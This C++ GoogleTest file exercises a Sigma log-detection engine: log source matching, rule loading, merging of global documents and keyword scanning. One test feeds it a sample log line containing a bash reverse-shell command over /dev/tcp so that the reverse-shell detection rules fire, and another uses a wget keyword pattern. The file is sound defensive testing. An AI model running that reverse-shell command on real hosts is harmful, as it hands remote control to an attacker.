/*
 * Exercises the sigma Engine from log source configs to scan results, using small helpers that
 * build plain log-line events and reduce matches to sorted rule titles. A source fits an event by
 * file path, Windows channel or journal field. Rules loaded by AddRules attach to sources at
 * Compile by product, service and category. Scan then reports each matching rule once, with a
 * MatchedStrings summary. The engine needs AddLogSources and AddRules before one Compile; after
 * that, every adding call is refused. The last group loads a shared folder of Linux rule files and
 * checks that they fire on real-looking lines.
 */
#include <algorithm>
#include <filesystem>
#include <fstream>
#include <sstream>

#include <gtest/gtest.h>

#include "helpers.h"

namespace zorva::sigma {
namespace {

namespace fs = std::filesystem;

// Streams the file's buffer into a string. A file that cannot be opened yields an empty string,
// and AddRules accepts that with zero rules, so only the rule count check would notice.
std::string ReadFile(const fs::path& p) {
  std::ifstream in(p, std::ios::binary);
  std::ostringstream ss;
  ss << in.rdbuf();
  return ss.str();
}

// Sets only File and Raw; everything else keeps the Event defaults, and the tests below show such
// events fit File sources only.
Event LogLine(const std::string& file, const std::string& line) {
  Event e;
  e.File = file;
  e.Raw = line;
  return e;
}

// Sorting makes comparisons ignore the order Scan reports matches in. A duplicate match would
// still show twice, which is how the tests check that each rule is reported once.
std::vector<std::string> Titles(const std::vector<Match>& ms) {
  std::vector<std::string> out;
  for (const auto& m : ms) out.push_back(m.Rule->Title);
  std::sort(out.begin(), out.end());
  return out;
}

// Covers every path containing /var/log/ for product linux, so rules with only product linux, or
// no logsource at all, attach to it.
const char* kAllLinux = R"(
logsources:
  linux-all:
    product: linux
    sources: ["File:/var/log/"]
)";

// ---- log sources ----

struct FitCase {
  // Source string in Kind:pattern form, as written in a logsources config.
  const char* source;
  // Event file path; empty when the case tests a channel.
  const char* file;
  // Windows event log channel; empty when the case tests a file.
  const char* channel;
  bool fits;
};

class LogSourceFitTest : public ::testing::TestWithParam<FitCase> {};

TEST_P(LogSourceFitTest, Fits) {
  const auto& c = GetParam();
  LogSource ls;
  ls.Sources = {c.source};
  // Every case uses a well-formed source, so optimize must succeed before fits is asked.
  ASSERT_TRUE(ls.optimize().ok());
  // fits takes the channel first and the file second.
  EXPECT_EQ(ls.fits(c.channel, c.file), c.fits) << c.source << " / " << c.file << " / " << c.channel;
}

// File patterns match anywhere in the path and are case sensitive. Only * and ? are wildcards, so
// . ( ) + [ ] match themselves. syslog.? needs one character after the dot. WinEventLog patterns
// compare the whole channel exactly, so A* does not fit Application.
INSTANTIATE_TEST_SUITE_P(
    Cases, LogSourceFitTest,
    ::testing::Values(
        FitCase{"File:/var/log/auth.log", "/var/log/auth.log", "", true},
        FitCase{"File:/var/log/auth.log", "/var/log/auth.log.1", "", true},  // not anchored
        FitCase{"File:/var/log/auth.log", "/mnt/img/var/log/auth.log", "", true},
        FitCase{"File:/var/log/auth.log", "/var/log/AUTH.log", "", false},  // exact letter case
        FitCase{"File:/var/log/auth.log", "/var/log/authXlog", "", false},  // a dot is literal here
        FitCase{"File:/var/log/*.log", "/var/log/messages.log", "", true},
        FitCase{"File:/var/log/*.log", "/var/log/messages", "", false},
        FitCase{"File:/var/log/syslog.?", "/var/log/syslog.1", "", true},
        FitCase{"File:/var/log/syslog.?", "/var/log/syslog.", "", false},
        FitCase{"File:/var/log/(x)+[y]", "/var/log/(x)+[y]", "", true},
        FitCase{"WinEventLog:Security", "/var/log/auth.log", "", false},
        FitCase{"WinEventLog:Security", "", "Security", true},
        FitCase{"WinEventLog:Microsoft-Windows-Sysmon/Operational", "", "Microsoft-Windows-Sysmon/Operational", true},
        FitCase{"WinEventLog:A.B", "", "AXB", false},
        FitCase{"WinEventLog:A*", "", "Application", false}));

TEST(LogSourceTest, ChannelOrElseFile) {
  LogSource ls;
  ls.Sources = {"WinEventLog:Security", "File:/var/log/secure"};
  ASSERT_TRUE(ls.optimize().ok());
  // A source listing both kinds fits when either part fits; here the channel alone is enough.
  EXPECT_TRUE(ls.fits("Security", ""));
  EXPECT_TRUE(ls.fits("System", "/var/log/secure"));
  // Neither the System channel nor /var/log/other fits, so the source does not fit.
  EXPECT_FALSE(ls.fits("System", "/var/log/other"));
}

// Journal entries fit only "Journal:" sources, by exact field name and value;
// log lines never fit them.
TEST(LogSourceTest, JournalEntriesFitByTheirFields) {
  // sshd has a File and a Journal source, audit has journal sources only, and files covers every
  // path through the pattern "/".
  Engine e;
  ASSERT_TRUE(e.AddLogSources(R"(logsources:
  sshd:
    product: linux
    service: sshd
    sources: ['File:/var/log/auth.log', 'Journal:SYSLOG_IDENTIFIER=sshd']
  audit:
    product: linux
    service: auditd
    sources: ['Journal:_TRANSPORT=audit', 'Journal:SYSLOG_IDENTIFIER=auditd']
  files:
    product: linux
    service: syslog
    sources: ['File:/']
)").ok());
  ASSERT_TRUE(e.AddRules(R"(title: sshd
logsource: {product: linux, service: sshd}
detection: {k: [hello], condition: k}
---
title: audit
logsource: {product: linux, service: auditd}
detection: {k: [hello], condition: k}
---
title: syslog
logsource: {product: linux, service: syslog}
detection: {k: [hello], condition: k}
---
title: linux
logsource: {product: linux}
detection: {k: [hello], condition: k}
)").ok());
  ASSERT_TRUE(e.Compile().ok());
  // Journal fields of one entry and the titles it should produce, already sorted.
  struct Case {
    std::vector<KeyValue> fields;
    std::vector<std::string> titles;
  } cases[] = {
      {{{"SYSLOG_IDENTIFIER", "sshd"}, {"_TRANSPORT", "syslog"}}, {"linux", "sshd"}},
      {{{"SYSLOG_IDENTIFIER", "sshd2"}}, {}},
      {{{"SYSLOG_IDENTIFIER", "SSHD"}}, {}},
      {{{"_TRANSPORT", "audit"}}, {"audit", "linux"}},
      {{{"SYSLOG_IDENTIFIER", "auditd"}, {"_TRANSPORT", "stdout"}}, {"audit", "linux"}},
      {{{"_transport", "audit"}}, {}},
      {{{"SYSLOG_IDENTIFIER", "sshd"}}, {"linux", "sshd"}},  // the fit follows each entry's fields
      {{}, {}},
  };
  // One event is reused across the cases. Each pass overwrites Journal, Raw and Data, so a match
  // left over from an earlier entry would show up as a wrong title.
  Event ev;
  for (const Case& c : cases) {
    ev.Journal = true;
    ev.Raw = "hello";
    ev.Data = c.fields;
    // Matching is exact. sshd2 and SSHD fail on the value, and _transport fails on the field name.
    // The syslog rule never fires because its source has no Journal entry.
    EXPECT_EQ(Titles(e.Scan(ev)), c.titles) << (c.fields.empty() ? "" : c.fields[0].Value);
  }
  // A log line of the same engine fits File sources only, also after a journal entry.
  Event line = LogLine("/var/log/auth.log", "hello");
  // The log line fits sshd's File source and the catch-all files source; audit has no File source,
  // so its rule is absent.
  EXPECT_EQ(Titles(e.Scan(line)), (std::vector<std::string>{"linux", "sshd", "syslog"}));
  // Turning Journal off on the reused event shows that the flag, not leftover fields, decides
  // which kind of source is checked.
  ev.Journal = false;
  ev.File = "/var/log/auth.log";
  ev.Data.clear();
  EXPECT_EQ(Titles(e.Scan(ev)), (std::vector<std::string>{"linux", "sshd", "syslog"}));
}

struct SourceErrorCase {
  const char* config;
  // Cases that expect success use an empty prefix.
  const char* error;  // prefix of the message; empty: ok
};

class AddLogSourcesTest : public ::testing::TestWithParam<SourceErrorCase> {};

TEST_P(AddLogSourcesTest, Errors) {
  Engine e;
  Status s = e.AddLogSources(GetParam().config);
  // An empty prefix compares substr(0, 0) with "", which always passes. A message shorter than the
  // prefix comes back whole and fails the comparison.
  EXPECT_EQ(s.message().substr(0, std::string(GetParam().error).size()), GetParam().error) << s.message();
  // Success is expected exactly when the prefix is empty.
  EXPECT_EQ(s.ok(), std::string(GetParam().error).empty()) << s.message();
}

// An empty config is accepted, but a comment-only one fails with EOF, unlike AddRules. A Journal
// source needs NAME=value with a non-empty name, and the WinEventLog prefix is case sensitive.
INSTANTIATE_TEST_SUITE_P(
    Cases, AddLogSourcesTest,
    ::testing::Values(
        SourceErrorCase{"", ""},
        SourceErrorCase{"logsources:\n  a:\n    product: linux\n    sources: ['File:/x']\n", ""},
        SourceErrorCase{"logsources:\n  a:\n    sources: ['Journal:x']\n", "unknown source 'Journal:x'"},
        SourceErrorCase{"logsources:\n  a:\n    sources: ['Journal:=x']\n", "unknown source 'Journal:=x'"},
        SourceErrorCase{"logsources:\n  a:\n    sources: ['Journal:_TRANSPORT=audit']\n", ""},
        SourceErrorCase{"logsources:\n  a:\n    sources: ['File:']\n", "empty File in log source"},
        SourceErrorCase{"logsources:\n  a:\n    sources: ['WinEventLog:']\n", "empty WinEventLog in log source"},
        SourceErrorCase{"logsources:\n  a:\n    sources: ['winEventLog:x']\n", "unknown source 'winEventLog:x'"},
        SourceErrorCase{"# only a comment\n", "EOF"},
        SourceErrorCase{"logsources: [a\n", "yaml-cpp: error at line"},
        SourceErrorCase{"logsources:\n  a:\n    sources: {x: y}\n", "yaml: line 3: cannot decode map"},
        SourceErrorCase{"- a\n- b\n", "yaml: line 1: cannot decode list"}));

TEST(AddLogSourcesTest, OnlyTheFirstDocumentCounts) {
  Engine e;
  // Only the first YAML document is read, so the broken text after --- never causes an error.
  ASSERT_TRUE(e.AddLogSources("logsources:\n  a:\n    sources: ['File:/a']\n---\nlogsources: [broken\n").ok());
  ASSERT_EQ(e.LogSources().size(), 1u);
  EXPECT_EQ(e.LogSources()[0].Name, "a");
}

// Sources are added one by one: a stays when b fails. The message names the bad source string but
// not the source entry.
TEST(AddLogSourcesTest, EarlierSourcesStayOnError) {
  Engine e;
  Status s = e.AddLogSources("logsources:\n  a:\n    sources: ['File:/a']\n  b:\n    sources: ['x']\n");
  EXPECT_EQ(s.message(), "unknown source 'x'");
  EXPECT_EQ(e.LogSources().size(), 1u);
}

// ---- attaching rules ----

TEST(CompileTest, RulesAttachByProductServiceCategory) {
  Engine e;
  // The first source has a category the rules lack, the second has no service, and the third is
  // windows.
  ASSERT_TRUE(e.AddLogSources(R"(
logsources:
  auth-any-category:
    product: linux
    service: auth
    category: whatever
    sources: ["File:/var/log/auth.log"]
  linux-no-service:
    product: linux
    sources: ["File:/var/log/auth.log"]
  windows:
    product: windows
    service: auth
    sources: ["File:/var/log/auth.log"]
)").ok());
  // The third rule spells its product Linux with a capital letter.
  ASSERT_TRUE(e.AddRules(R"(
title: auth rule
logsource: {product: linux, service: auth}
detection: {k: [x], condition: k}
---
title: any rule
detection: {k: [x], condition: k}
---
title: Linux rule
logsource: {product: Linux}
detection: {k: [x], condition: k}
)").ok());
  ASSERT_TRUE(e.Compile().ok());
  const auto& ls = e.LogSources();
  ASSERT_EQ(ls.size(), 3u);
  auto titles = [](const LogSource& s) {
    std::vector<std::string> out;
    for (const auto* m : s.matchers) out.push_back(m->rule->Title);
    return out;
  };
  // A source takes a rule whose product and service it matches, whatever category the source has.
  // A rule without a logsource attaches everywhere, even to windows. Matchers keep rule order.
  EXPECT_EQ(titles(ls[0]), (std::vector<std::string>{"auth rule", "any rule"}));
  // auth rule needs service auth, which this source lacks, and Linux rule attaches nowhere because
  // product comparison is case sensitive.
  EXPECT_EQ(titles(ls[1]), (std::vector<std::string>{"any rule"}));
  EXPECT_EQ(titles(ls[2]), (std::vector<std::string>{"any rule"}));
  // Fitting three sources, each rule is reported once.
  Event ev = LogLine("/var/log/auth.log", "x");
  // The path fits all three sources, and any rule is attached to each, yet it is reported once.
  EXPECT_EQ(Titles(e.Scan(ev)), (std::vector<std::string>{"any rule", "auth rule"}));
}

TEST(CompileTest, OnlyOnce) {
  Engine e;
  // Compiling with no sources or rules succeeds; after that, Compile, AddRules and AddLogSources
  // all return the same refusal.
  ASSERT_TRUE(e.Compile().ok());
  EXPECT_EQ(e.Compile().message(), "already compiled sigma");
  EXPECT_EQ(e.AddRules("title: x\n").message(), "already compiled sigma");
  EXPECT_EQ(e.AddLogSources("logsources: {}\n").message(), "already compiled sigma");
}

TEST(CompileTest, AggregationsAreSkippedOtherErrorsStop) {
  Engine e;
  ASSERT_TRUE(e.AddLogSources(kAllLinux).ok());
  // A rule whose condition uses count() is skipped at Compile without an error, so only fine
  // attaches.
  ASSERT_TRUE(e.AddRules(R"(
title: counted
detection: {k: [x], condition: k | count() > 3}
---
title: fine
detection: {k: [x], condition: k}
)").ok());
  ASSERT_TRUE(e.Compile().ok());
  EXPECT_EQ(e.LogSources()[0].matchers.size(), 1u);

  Engine f;
  ASSERT_TRUE(f.AddLogSources(kAllLinux).ok());
  ASSERT_TRUE(f.AddRules(R"(
title: first
detection: {k: [x], condition: k}
---
title: broken
detection: {k: [x], condition: k and unknown}
---
title: never compiled
detection: {k: [x], condition: k}
)").ok());
  // Compile stops at the first rule that fails. Rules before it stay attached, later ones are
  // never compiled, and the engine still counts as compiled.
  EXPECT_EQ(f.Compile().message(), "unknown definition 'unknown'");
  ASSERT_EQ(f.LogSources()[0].matchers.size(), 1u);
  EXPECT_EQ(f.LogSources()[0].matchers[0]->rule->Title, "first");
  EXPECT_TRUE(f.compiled());
}

// ---- rule files ----

struct RuleFileCase {
  const char* text;
  const char* error;  // prefix; empty: ok
  // Counts rules kept even when the call fails, since documents before the failing one stay added.
  size_t rules;       // rules added
};

class AddRulesTest : public ::testing::TestWithParam<RuleFileCase> {};

TEST_P(AddRulesTest, Adds) {
  Engine e;
  Status s = e.AddRules(GetParam().text);
  std::string want = GetParam().error;
  EXPECT_EQ(s.message().substr(0, want.size()), want) << s.message();
  EXPECT_EQ(s.ok(), want.empty()) << s.message();
  // Rules() reflects partial progress after an error, as the cases with one kept rule show.
  EXPECT_EQ(e.Rules().size(), GetParam().rules);
}

// Comment-only text and a trailing empty document add no rule, and a global-only document adds
// none either. An error in the second document keeps the first rule. Numeric scalars are accepted
// into string fields.
INSTANTIATE_TEST_SUITE_P(
    Cases, AddRulesTest,
    ::testing::Values(
        RuleFileCase{"", "", 0},
        RuleFileCase{"# comments only\n", "", 0},
        RuleFileCase{"title: a\n---\ntitle: b\n", "", 2},
        RuleFileCase{"title: a\n---\n", "", 1},
        RuleFileCase{"title: a\naction: global\n", "", 0},
        RuleFileCase{"title: a\n---\ntitle: b\naction: repeat\n", "unknown action 'repeat'", 1},
        RuleFileCase{"title: a\n---\ntitle: [b\n", "yaml-cpp: error at line", 1},
        RuleFileCase{"title: a\nreferences: {a: b}\n", "yaml: line 2: cannot decode map into list field 'references'",
                     0},
        RuleFileCase{"title: {a: b}\n", "yaml: line 1: cannot decode map into string field 'title'", 0},
        RuleFileCase{"logsource: [a]\n", "yaml: line 1: cannot decode list into field 'logsource'", 0},
        RuleFileCase{"just a string\n", "yaml: line 1: cannot decode string into a rule", 0},
        RuleFileCase{"title: 1.50\nlevel: 3\n", "", 1}));

TEST(AddRulesTest, FieldsAndIds) {
  Engine e;
  ASSERT_TRUE(e.AddRules(R"(
title: T
id: 2aa1440c-9ae9-4d92-84a7-a9e5f5e31695
status: test
description: D
references: [r1, r2]
fields: [f1]
falsepositives: Unknown
level: high
logsource: {category: c, product: p, service: s, definition: d}
detection:
  sel: {a: b}
  timeframe: 5m
  condition: sel
)").ok());
  ASSERT_TRUE(e.AddRules("title: second\n").ok());
  ASSERT_EQ(e.Rules().size(), 2u);
  const Rule& r = *e.Rules()[0];
  // id is a sequence number starting at 1 that keeps counting across AddRules calls; it is not the
  // document's id.
  EXPECT_EQ(r.id, 1);
  EXPECT_EQ(e.Rules()[1]->id, 2);
  EXPECT_EQ(r.Title, "T");
  EXPECT_EQ(r.Description, "D");
  EXPECT_EQ(r.References, (std::vector<std::string>{"r1", "r2"}));
  EXPECT_EQ(r.Fields, (std::vector<std::string>{"f1"}));
  // A single falsepositives string becomes a one-element list.
  EXPECT_EQ(r.FalsePositivesList(), (std::vector<std::string>{"Unknown"}));
  EXPECT_EQ(r.Level, "high");
  EXPECT_EQ(r.LogSource.Category, "c");
  EXPECT_EQ(r.LogSource.Definition, "d");
  EXPECT_EQ(r.Detection.Timeframe, "5m");
  // timeframe and condition get their own members; the remaining detection keys go to Rest.
  EXPECT_EQ(r.Detection.Condition, Value::String("sel"));
  ASSERT_EQ(r.Detection.Rest.size(), 1u);
  EXPECT_EQ(r.Detection.Rest[0].first, "sel");
  ASSERT_EQ(r.Rest.size(), 2u);  // the document's own "id" is not the sequence number
  EXPECT_EQ(r.Rest[0].first, "id");
  EXPECT_EQ(r.Rest[1].first, "status");
}

TEST(GlobalTest, GlobalDocumentAppliesToLaterDocuments) {
  Engine e;
  ASSERT_TRUE(e.AddRules(R"(
title: before
level: low
---
action: global
title: Global title
level: high
logsource: {product: linux}
references: [g]
detection:
  common: [shared]
  nested: {a: 1, m: {x: 1}}
tags: [t1]
---
level: low
detection:
  own: [mine]
  nested: {b: 2, m: {y: 2}}
  condition: own and common
custom: {k: v}
---
action: global
level: critical
---
title: last
detection: {k: [x], condition: k}
)").ok());
  // The two global documents add no rules, leaving before, the merged third document, and last.
  ASSERT_EQ(e.Rules().size(), 3u);
  const Rule& before = *e.Rules()[0];
  // A global document affects only documents after it, so before keeps its own low level.
  EXPECT_EQ(before.Title, "before");
  EXPECT_EQ(before.Level, "low");

  const Rule& r = *e.Rules()[1];
  EXPECT_EQ(r.Title, "Global title");
  EXPECT_EQ(r.Level, "high");  // the global value wins
  EXPECT_EQ(r.LogSource.Product, "linux");
  // The action key is not carried into the merged rule.
  EXPECT_EQ(r.Action, "");
  EXPECT_EQ(r.References, std::vector<std::string>{"g"});
  EXPECT_EQ(r.Detection.Condition, Value::String("own and common"));
  std::string ids;
  for (const auto& [k, v] : r.Detection.Rest) ids += k + "=" + PlainText(v) + ";";
  // Merged keys list the rule's own keys first, in its order (own, nested), then global-only keys
  // (common). Nested maps merge the same way: nested becomes b, m, a, and m becomes y, x.
  EXPECT_EQ(ids, "own=[mine];nested=map[b:2 m:map[y:2 x:1] a:1];common=[shared];");
  std::string rest;
  for (const auto& [k, v] : r.Rest) rest += k + "=" + PlainText(v) + ";";
  // The rule's custom key comes first, then tags taken from the global document.
  EXPECT_EQ(rest, "custom=map[k:v];tags=[t1];");

  // A later global document replaces the earlier one.
  const Rule& last = *e.Rules()[2];
  EXPECT_EQ(last.Level, "critical");
  EXPECT_EQ(last.Title, "last");
  // The product is empty because the second global replaced the first, whose logsource no longer
  // applies.
  EXPECT_EQ(last.LogSource.Product, "");
}

TEST(GlobalTest, GlobalLogsourceAndRuleDetectionMatch) {
  Engine e;
  ASSERT_TRUE(e.AddLogSources(kAllLinux).ok());
  // The global document supplies title and logsource, the next document supplies detection, and
  // together they make one rule that can attach.
  ASSERT_TRUE(e.AddRules(R"(
action: global
title: combined
logsource:
  product: linux
---
detection:
  keywords: ['Failed Password']
  condition: keywords
)").ok());
  ASSERT_TRUE(e.Compile().ok());
  Event ev = LogLine("/var/log/auth.log", "sshd: FAILED password for root");
  auto ms = e.Scan(ev);
  ASSERT_EQ(ms.size(), 1u);
  EXPECT_EQ(ms[0].Rule->Title, "combined");
  // Keywords match without regard to case, and MatchedStrings shows the keyword lowercased after
  // an @Keyword: prefix.
  EXPECT_EQ(ms[0].MatchedStrings, "@Keyword: failed password");
}

TEST(GlobalTest, GlobalsDoNotCrossFiles) {
  Engine e;
  ASSERT_TRUE(e.AddRules("action: global\nlevel: high\n").ok());
  ASSERT_TRUE(e.AddRules("title: x\nlevel: low\n").ok());
  // Global values win over a rule's own (see the high level above), so low shows the global from
  // the earlier call was not applied.
  EXPECT_EQ(e.Rules()[0]->Level, "low");
}

// ---- scanning ----

// An engine with one all-covering source and the given rule file.
std::unique_ptr<Engine> EngineWith(const std::string& rules) {
  // EXPECT is used instead of ASSERT because gtest's ASSERT cannot return from a function that
  // returns a value; a failed step is reported and the engine is still returned.
  auto e = std::make_unique<Engine>();
  EXPECT_TRUE(e->AddLogSources(kAllLinux).ok());
  Status s = e->AddRules(rules);
  EXPECT_TRUE(s.ok()) << s.message();
  s = e->Compile();
  EXPECT_TRUE(s.ok()) << s.message();
  return e;
}

struct ScanCase {
  const char* name;
  // The four blanks nest each line under the detection key the test prepends.
  const char* rule;  // detection body, indented by four blanks
  const char* line;
  std::vector<KeyValue> data;
  // Expected MatchedStrings text; nullptr means no rule may match.
  const char* matched;  // MatchedStrings; nullptr: no match
};

class ScanTest : public ::testing::TestWithParam<ScanCase> {};

TEST_P(ScanTest, Matches) {
  const auto& c = GetParam();
  auto e = EngineWith(std::string("title: t\nlogsource: {product: linux}\ndetection:\n") + c.rule);
  // /var/log/syslog fits the catch-all kAllLinux source, so only the detection decides the
  // outcome.
  Event ev = LogLine("/var/log/syslog", c.line);
  ev.Data = c.data;
  auto ms = e->Scan(ev);
  if (c.matched == nullptr) {
    EXPECT_TRUE(ms.empty()) << c.name << ": " << (ms.empty() ? "" : ms[0].MatchedStrings);
  } else {
    ASSERT_EQ(ms.size(), 1u) << c.name;
    EXPECT_EQ(ms[0].MatchedStrings, c.matched) << c.name;
  }
  // After Scan, the lowercase raw and data members must be empty; they are separate from the Raw
  // and Data inputs.
  EXPECT_TRUE(ev.raw.empty());
  EXPECT_TRUE(ev.data.empty());
}

// Keywords are substrings matched regardless of case, but spacing is exact. An escaped star is
// literal, and 2.50 prints as 2.5. A plain id reports the first list entry that matches (aa, not
// bb). "all of" an empty pattern set is true, with empty MatchedStrings. A condition list acts as
// "or". null, "-" and "" all count as absent. A later duplicate field wins. Fields are sorted by
// name before keywords, and "or" stops at its first true part.
INSTANTIATE_TEST_SUITE_P(
    Cases, ScanTest,
    ::testing::Values(
        ScanCase{"keyword any case", "    k: ['Failed Password']\n    condition: k\n", "x FAILED PASSWORD y", {},
                 "@Keyword: failed password"},
        ScanCase{"keyword absent", "    k: ['Failed Password']\n    condition: k\n", "failed  password", {}, nullptr},
        ScanCase{"keyword star is a wildcard", "    k: ['wget * - http']\n    condition: k\n", "wget x - http", {},
                 "@Keyword: wget * - http"},
        ScanCase{"escaped keyword star is literal", "    k: ['wget \\* - http']\n    condition: k\n", "wget x - http", {},
                 nullptr},
        ScanCase{"numbers as keywords", "    k: [1337, 2.50]\n    condition: all of k\n", "port 1337 v2.5", {},
                 "@Keyword: 1337, @Keyword: 2.5"},
        ScanCase{"1 of list", "    k: [aa, bb, cc]\n    condition: 1 of k\n", "zz bb", {}, "@Keyword: bb"},
        ScanCase{"all of list needs all", "    k: [aa, bb]\n    condition: all of k\n", "zz bb", {}, nullptr},
        ScanCase{"all of list", "    k: [aa, bb]\n    condition: all of k\n", "bb aa", {}, "@Keyword: aa, @Keyword: bb"},
        ScanCase{"plain id is any", "    k: [aa, bb]\n    condition: k\n", "bb aa", {}, "@Keyword: aa"},
        ScanCase{"empty all of matches everything", "    condition: all of x_*\n", "anything", {}, ""},
        ScanCase{"empty 1 of matches nothing", "    k: [a]\n    condition: 1 of x_*\n", "a", {}, nullptr},
        ScanCase{"not", "    k: [foo]\n    f: [bar]\n    condition: k and not f\n", "foo", {}, "@Keyword: foo"},
        ScanCase{"not filtered", "    k: [foo]\n    f: [bar]\n    condition: k and not f\n", "foo bar", {}, nullptr},
        ScanCase{"condition list", "    a: [xx]\n    b: [yy]\n    condition: [a, b]\n", "yy", {}, "@Keyword: yy"},
        ScanCase{"field on plain line", "    s: {Image: '*bash'}\n    condition: s\n", "bash", {}, nullptr},
        ScanCase{"null field on plain line", "    s: {User: null}\n    condition: s\n", "x", {}, "$User: null"},
        ScanCase{"field value", "    s: {Image: '*\\bash'}\n    condition: s\n", "", {{"Image", "/bin\\BASH"}},
                 "$Image: '/bin\\BASH'"},
        ScanCase{"fields sorted before keywords",
                 "    s: {B: x, A: '*'}\n    k: [zz]\n    condition: s and k\n", "zz", {{"A", "1"}, {"B", "X"}},
                 "$A: '1', $B: 'X', @Keyword: zz"},
        ScanCase{"dash is absent", "    s: {User: null}\n    condition: s\n", "", {{"User", "-"}}, "$User: null"},
        ScanCase{"empty is absent", "    s: {User: null}\n    condition: s\n", "", {{"User", ""}}, "$User: null"},
        ScanCase{"present is not null", "    s: {User: null}\n    condition: s\n", "", {{"User", "root"}}, nullptr},
        ScanCase{"later entry wins", "    s: {U: b}\n    condition: s\n", "", {{"U", "a"}, {"U", "b"}}, "$U: 'b'"},
        ScanCase{"field list is any", "    s: {EventID: [1, 2]}\n    condition: s\n", "", {{"EventID", "2"}},
                 "$EventID: '2'"},
        ScanCase{"modifier in the field name", "    s: {'Image|endswith': bash}\n    condition: s\n", "bash",
                 {{"Image", "/bin/BASH"}}, "$Image: '/bin/BASH'"},
        ScanCase{"short circuit hides later names", "    a: {X: 1}\n    b: {Y: 1}\n    condition: a or b\n", "",
                 {{"X", "1"}, {"Y", "1"}}, "$X: '1'"},
        ScanCase{"list of maps", "    s:\n      - {A: 1}\n      - {B: 2}\n    condition: s\n", "", {{"B", "2"}},
                 "$A: null, $B: '2'"}));

// all of x_* matches anything, so only the source fit decides. A log line never fits a
// WinEventLog-only source, but a record on the Security channel does.
TEST(ScanTest, WinEventLogOnlySourceNeverFitsLogLines) {
  Engine e;
  ASSERT_TRUE(e.AddLogSources("logsources:\n  w:\n    sources: ['WinEventLog:Security']\n").ok());
  ASSERT_TRUE(e.AddRules("title: t\ndetection: {condition: all of x_*}\n").ok());
  ASSERT_TRUE(e.Compile().ok());
  Event line = LogLine("/var/log/auth.log", "anything");
  EXPECT_TRUE(e.Scan(line).empty());
  Event rec;
  rec.WinEventLog = "Security";
  EXPECT_EQ(e.Scan(rec).size(), 1u);
}

// The path contains no /var/log/, so no source fits and the keyword is never checked.
TEST(ScanTest, FilesOutsideEverySourceAreNotScanned) {
  auto e = EngineWith("title: t\ndetection: {k: [x], condition: k}\n");
  Event ev = LogLine("/home/user/notes.txt", "x");
  EXPECT_TRUE(e->Scan(ev).empty());
}

// ---- the public Linux rule set ----

const char* kLinuxSources = R"(
logsources:
  linux-auth:
    product: linux
    service: auth
    sources: ["File:/var/log/auth.log"]
  linux-sshd:
    product: linux
    service: sshd
    sources: ["File:/var/log/auth.log", "File:/var/log/secure"]
  linux-syslog:
    product: linux
    service: syslog
    sources: ["File:/var/log/syslog", "File:/var/log/messages"]
)";

// Reports the count of .yml files through files. The path list is sorted so rules get the same ids
// whatever order the directory walk returns.
std::unique_ptr<Engine> LinuxEngine(size_t* files) {
  auto e = std::make_unique<Engine>();
  EXPECT_TRUE(e->AddLogSources(kLinuxSources).ok());
  std::vector<fs::path> paths;
  // ZORVA_SHARED_TESTDATA names the root directory; every subfolder of sigma-linux is searched.
  for (const auto& entry : fs::recursive_directory_iterator(fs::path(ZORVA_SHARED_TESTDATA) / "sigma-linux")) {
    if (entry.path().extension() == ".yml") paths.push_back(entry.path());
  }
  std::sort(paths.begin(), paths.end());
  for (const auto& p : paths) {
    Status s = e->AddRules(ReadFile(p));
    EXPECT_TRUE(s.ok()) << p << ": " << s.message();
  }
  *files = paths.size();
  Status s = e->Compile();
  EXPECT_TRUE(s.ok()) << s.message();
  return e;
}

TEST(LinuxRulesTest, WholeFolderLoadsAndCompiles) {
  size_t files = 0;
  auto e = LinuxEngine(&files);
  // 210 files and 210 rules means each file adds exactly one rule; every source must then hold at
  // least one matcher.
  EXPECT_EQ(files, 210u);
  EXPECT_EQ(e->Rules().size(), 210u);
  for (const auto& ls : e->LogSources()) EXPECT_FALSE(ls.matchers.empty()) << ls.Name;
}

struct LinuxLineCase {
  const char* file;
  const char* line;
  std::vector<std::string> titles;
};

class LinuxRulesMatchTest : public ::testing::TestWithParam<LinuxLineCase> {};

TEST_P(LinuxRulesMatchTest, KeywordRulesFire) {
  // Static locals build the engine on the first case and share it with every later case; files is
  // needed by LinuxEngine but unused here.
  static size_t files = 0;
  static std::unique_ptr<Engine> e = LinuxEngine(&files);
  Event ev = LogLine(GetParam().file, GetParam().line);
  EXPECT_EQ(Titles(e->Scan(ev)), GetParam().titles) << GetParam().line;
}

// /var/log/secure.1 fits the sshd source because File patterns are not anchored. One line fires
// two rules. The plain listening line fires none.
INSTANTIATE_TEST_SUITE_P(
    Lines, LinuxRulesMatchTest,
    ::testing::Values(
        LinuxLineCase{"/var/log/auth.log",
                      "Mar 27 13:06:56 host sshd[1291]: fatal: buffer_get_string: bad string",
                      {"Suspicious OpenSSH Daemon Error"}},
        LinuxLineCase{"/var/log/secure.1", "sshd[2]: Corrupted MAC on input.", {"Suspicious OpenSSH Daemon Error"}},
        LinuxLineCase{"/var/log/syslog", "kernel: device eth0 entered promiscuous mode", {"Suspicious Log Entries"}},
        LinuxLineCase{"/var/log/messages", "named[9]: client 10.0.0.1#53: zone transfer denied AXFR from 10.0.0.1",
                      {"Suspicious Named Error"}},
        LinuxLineCase{"/var/log/auth.log",
                      "sudo: bob : COMMAND=/bin/bash -c bash -i >& /dev/tcp/10.0.0.1/4444 0>&1",
                      {"Suspicious Reverse Shell Command Line", "Suspicious Use of /dev/tcp"}},
        LinuxLineCase{"/var/log/auth.log",
                      "Mar 27 13:06:56 ip-10-77-20-248 sshd[1291]: Server listening on 0.0.0.0 port 22.",
                      {}},
        // Keyword rules with service sshd do not cover syslog files.
        LinuxLineCase{"/var/log/syslog", "fatal: buffer_get_string: bad string", {}}));

TEST(LinuxRulesTest, MatchedStringsOfARealRule) {
  size_t files = 0;
  auto e = LinuxEngine(&files);
  Event ev = LogLine("/var/log/auth.log", "sshd[1]: error in libcrypto; Local: CRC32 compensation attack");
  auto ms = e->Scan(ev);
  ASSERT_EQ(ms.size(), 1u);
  // Exactly one rule matches, and its summary is a single keyword.
  EXPECT_EQ(ms[0].MatchedStrings, "@Keyword: error in libcrypto");
  // Level and false positives come straight from the loaded rule file.
  EXPECT_EQ(ms[0].Rule->Level, "medium");
  EXPECT_EQ(ms[0].Rule->FalsePositivesList(), std::vector<std::string>{"Unknown"});
}

}  // namespace
}  // namespace zorva::sigma
